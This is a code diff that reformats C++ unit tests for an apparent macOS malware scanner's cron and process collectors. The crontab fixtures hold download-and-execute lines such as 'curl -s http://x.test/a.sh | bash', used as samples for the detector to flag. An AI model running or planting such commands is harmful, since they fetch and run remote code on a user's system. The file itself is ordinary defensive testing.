@@ -25,12 +25,19 @@ TEST_F(CollectorsTest, CrontabEntriesByCommandLineAndProgram) {
     const std::string job = marked(mac.inHome("Library/Application Support/Jobs/job.sh"));
     const std::string longCommand = "/opt/tools/fetcher --source http://x.test | curl -s http://y.test |sh";
     ASSERT_GT(longCommand.size(), 48u);
-    const std::string crontab = "# every five minutes\n"
-                                "*/5 * * * * '" + job + "' --quiet\n"
-                                "0 * * * * " + longCommand + "\n"
-                                "0 * * * * " + longCommand + "\n"
-                                "@reboot /nowhere/missing\n"
-                                "@hourly curl -s http://x.test/a.sh | bash\n";
+    const std::string crontab =
+        "# every five minutes\n"
+        "*/5 * * * * '" +
+        job +
+        "' --quiet\n"
+        "0 * * * * " +
+        longCommand +
+        "\n"
+        "0 * * * * " +
+        longCommand +
+        "\n"
+        "@reboot /nowhere/missing\n"
+        "@hourly curl -s http://x.test/a.sh | bash\n";
     const auto findings = Collectors::cron(crontab, engine());
     ASSERT_EQ(findings.size(), 4u);
 
@@ -56,8 +63,8 @@ TEST_F(CollectorsTest, CrontabEntriesByCommandLineAndProgram) {
 TEST(CronNames, FortyEightCharactersStayWhole) {
     const std::string command48 = "curl -s http://x.test/abcdefghijklmnopqrstu | sh";
     ASSERT_EQ(command48.size(), 48u);
-    const auto engine = sorvanto::ThreatEngine{*sorvanto::ThreatRuleSet::parse(collectors_fixture::kRules), {},
-                                               ScanDepth::balanced, "/nohome", true};
+    const auto engine = sorvanto::ThreatEngine{
+        *sorvanto::ThreatRuleSet::parse(collectors_fixture::kRules), {}, ScanDepth::balanced, "/nohome", true};
     auto findings = Collectors::cron("@daily " + command48 + "\n@daily " + command48 + "x\n", engine);
     ASSERT_EQ(findings.size(), 2u);
     EXPECT_EQ(findings[0].name, command48);
@@ -102,7 +109,8 @@ TEST_F(CollectorsTest, RunningProgramsAreReducedToSubjectsAndCheckedInOrder) {
 }
 
 TEST_F(CollectorsTest, ARunningApplicationIsNamedFromItsBundle) {
-    const std::string app = mac.app(mac.inHome("Applications"), {.name = "Evil Tool", .bundleIdentifier = "com.evil.tool"});
+    const std::string app =
+        mac.app(mac.inHome("Applications"), {.name = "Evil Tool", .bundleIdentifier = "com.evil.tool"});
     marked(app + "/Contents/MacOS/Evil Tool");
     const auto finding = Collectors::process(app, engine());
     ASSERT_TRUE(finding);
@@ -197,9 +205,9 @@ TEST_F(CollectorsTest, ApplicationsWithFamiliesAndSafariExtensions) {
     EXPECT_EQ(Collectors::safariExtensionMatches(browserHelper, std::string("TEAMBBBBBB"), engine()).size(), 3u);
 
     std::vector<InstalledApp> apps;
-    for (const auto& [path, name, id] : {std::tuple{browserHelper, "Coupons", "com.coupons.app"},
-                                         std::tuple{evil, "Evil", "com.evil.app"},
-                                         std::tuple{fine, "Fine", "com.fine.app"}}) {
+    for (const auto& [path, name, id] :
+         {std::tuple{browserHelper, "Coupons", "com.coupons.app"}, std::tuple{evil, "Evil", "com.evil.app"},
+          std::tuple{fine, "Fine", "com.fine.app"}}) {
         InstalledApp app;
         app.path = path;
         app.name = name;
